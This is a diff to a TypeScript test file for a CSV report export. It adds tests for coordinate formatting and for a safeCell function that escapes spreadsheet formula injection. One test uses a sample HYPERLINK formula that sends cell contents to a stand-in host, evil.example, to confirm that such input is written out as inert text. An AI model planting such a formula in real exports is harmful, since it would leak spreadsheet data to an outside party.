@@ -2,7 +2,15 @@ import Papa from 'papaparse';
 import { describe, expect, it } from 'vitest';
 import { RecordItemModel } from '@/features/shared/records/record_item_model';
 import type { ReportRecord } from './report_record';
-import { byteOrderMark, csvHeadersEn, csvHeadersNe, csvRow, reportsCsv } from './reports_csv';
+import {
+  byteOrderMark,
+  csvCells,
+  csvHeadersEn,
+  csvHeadersNe,
+  csvRow,
+  reportsCsv,
+  safeCell,
+} from './reports_csv';
 
 const approved: ReportRecord = {
   item: new RecordItemModel({
@@ -22,6 +30,8 @@ const approved: ReportRecord = {
   submittedDatetimeNep: '2083-09-05',
   latitude: 27.7172,
   longitude: 85.324,
+  latitudeText: '27.717200',
+  longitudeText: '85.324000',
 };
 
 const pending: ReportRecord = {
@@ -48,8 +58,8 @@ describe('csvRow', () => {
         'स्वीकृत',
         'Manager One',
         'Valve "A", checked\nand closed',
-        '27.7172',
-        '85.324',
+        '27.717200',
+        '85.324000',
       ],
     ],
     [
@@ -63,13 +73,20 @@ describe('csvRow', () => {
         'Ram Thapa',
         'TANK-1',
         'Reservoir',
-        'daily',
+        'Daily',
         'Approved',
         'Manager One',
         'Valve "A", checked\nand closed',
-        '27.7172',
-        '85.324',
+        '27.717200',
+        '85.324000',
       ],
+    ],
+    // Read before the position's text was kept: the number is all there is.
+    [
+      'a position known only as a number',
+      { ...approved, latitudeText: undefined, longitudeText: null },
+      true,
+      csvRow(approved, true).slice(0, 10).concat(['27.7172', '85.324']),
     ],
     // A pending record has no reviewer, whatever else the server left in the row.
     [
@@ -92,8 +109,35 @@ describe('reportsCsv', () => {
     expect(parsed.data).toEqual([[...csvHeadersNe], csvRow(approved, true), csvRow(pending, true)]);
   });
 
+  it('writes a remark that a spreadsheet would run as a formula as text', () => {
+    const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
+    const record = { ...approved, item: new RecordItemModel({ recordId: '43', remarks: formula }) };
+    const text = reportsCsv([record], { headers: csvHeadersEn, nepali: false });
+    const parsed = Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true });
+    expect(parsed.data[1]?.[9]).toBe(`'${formula}`);
+    expect(csvCells(record, false)[9]).toBe(`'${formula}`);
+  });
+
   it('writes only the header for no records', () => {
     const text = reportsCsv([], { headers: csvHeadersEn, nepali: false });
     expect(text.trimEnd()).toBe(`${byteOrderMark}${csvHeadersEn.join(',')}`);
+  });
+});
+
+describe('safeCell', () => {
+  it.each([
+    ['=SUM(A1:A9)', "'=SUM(A1:A9)"],
+    ['+977 1 5550000', "'+977 1 5550000"],
+    ['-2+3', "'-2+3"],
+    ['@cmd', "'@cmd"],
+    ['\tindented', "'\tindented"],
+    ['\rreturn', "'\rreturn"],
+    // Only the first character counts: inside a text the signs are harmless.
+    ['pH 7.2 = ok', 'pH 7.2 = ok'],
+    ['', ''],
+    ["'quoted", "'quoted"],
+    ['उपकरण', 'उपकरण'],
+  ])('writes %j as %j', (cell, written) => {
+    expect(safeCell(cell)).toBe(written);
   });
 });
